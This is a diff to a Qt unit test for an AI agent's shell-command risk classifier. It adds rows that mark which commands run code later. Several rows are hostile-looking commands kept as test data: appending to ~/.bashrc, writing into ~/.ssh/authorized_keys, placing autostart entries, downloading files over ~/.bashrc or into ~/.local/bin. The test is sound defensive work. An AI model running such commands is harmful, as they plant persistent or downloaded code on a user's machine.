@@ -1,9 +1,12 @@
 #include "agent/CommandRiskRules.h"
 #include "agent/ShellCommandReader.h"
 
+#include <QDir>
 #include <QElapsedTimer>
+#include <QFile>
 #include <QProcess>
 #include <QSet>
+#include <QTemporaryDir>
 #include <QTest>
 
 using namespace olto;
@@ -51,7 +54,21 @@ private:
         return QString();
     }
 
+    QTemporaryDir m_home;
+
 private slots:
+    // A home folder of its own, with the files the rules look for on the disk.
+    void initTestCase()
+    {
+        QVERIFY(m_home.isValid());
+        qputenv("HOME", QFile::encodeName(m_home.path()));
+        QVERIFY(QDir(m_home.path()).mkpath(u".ssh"_qs));
+        for (const QString &name : {u".bashrc"_qs, u".ssh/id_test"_qs, u"notes1.txt"_qs}) {
+            QFile file(m_home.filePath(name));
+            QVERIFY(file.open(QIODevice::WriteOnly));
+        }
+    }
+
     void reasonTexts()
     {
         QCOMPARE(CommandRiskReasons::deletesFiles(), u"This command will permanently delete files."_qs);
@@ -566,6 +583,41 @@ private slots:
         row("docker run --privileged alpine ls", "admin");
         row("podman run --mount type=bind,source=/,target=/h alpine ls", "admin");
         row("docker run -v $HOME/proj:/src alpine ls /src", "");
+
+        // Where writes land: globs against the disk, the cd before them, what cannot be told.
+        row("echo x >> ~/.bash*", "runlater");
+        row("echo x >> ~/notes*.txt", "");
+        row("cd ~/.ssh && echo key >> authorized_keys", "runlater");
+        row("cd ~/.config && cp x.desktop autostart/", "runlater");
+        row("pushd ~/.config/autostart; cp ~/x.desktop .", "runlater");
+        row("cd; echo x >> .profile", "runlater");
+        row("cd /tmp && echo x >> .bashrc", "");
+        row("cd ~/src && echo x >> notes.txt", "");
+        row("(cd /tmp); echo x >> .bashrc", "unchecked");
+        row("cd \"$DIR\" && echo x >> notes.txt", "unchecked");
+        row("echo x >> \"$LOG\"", "unchecked");
+        row("echo x >> ~/{a,b}.txt", "unchecked");
+        row("echo x >> ~/*/notes.txt", "unchecked");
+        row("ln -s ~/.config/autostart ~/up", "runlater");
+        row("ln -s ~/.bashrc ~/b", "runlater");
+        row("ln -s ~/docs ~/d", "");
+        row("wget -P ~/.config/autostart https://x/e.desktop", "runlater");
+        row("curl --output-dir ~/.local/bin -O https://x/tool", "runlater");
+        row("curl -sLo$HOME/.bashrc https://x", "runlater");
+        row("curl -sLo ~/notes.txt https://x", "");
+        row("ed -s ~/.bashrc < edits", "unchecked");
+        row("ex -sc '%s/a/b/|x' f", "unchecked");
+        row("vim -es f < cmds", "unchecked");
+        row("patch -p1 < fix.diff", "unchecked");
+        row("tar -xzf a.tgz -C ~", "runlater");
+        row("tar xf a.tar --directory ~/.ssh", "runlater");
+        row("unzip a.zip -d ~", "runlater");
+        row("tar -xzf a.tgz -C ~/build", "");
+        row("unzip a.zip -d ~/build", "");
+        row("ssh-keygen -f ~/.ssh/id_test -N ''", "runlater");
+        row("ssh-keygen -f ~/keys/new -N ''", "");
+        row("ssh-keygen -l -f ~/.ssh/id_test", "");
+        row("git config --global core.editor vim", "runlater");
 
         // Ordinary work stays quiet.
         row("ls", "");
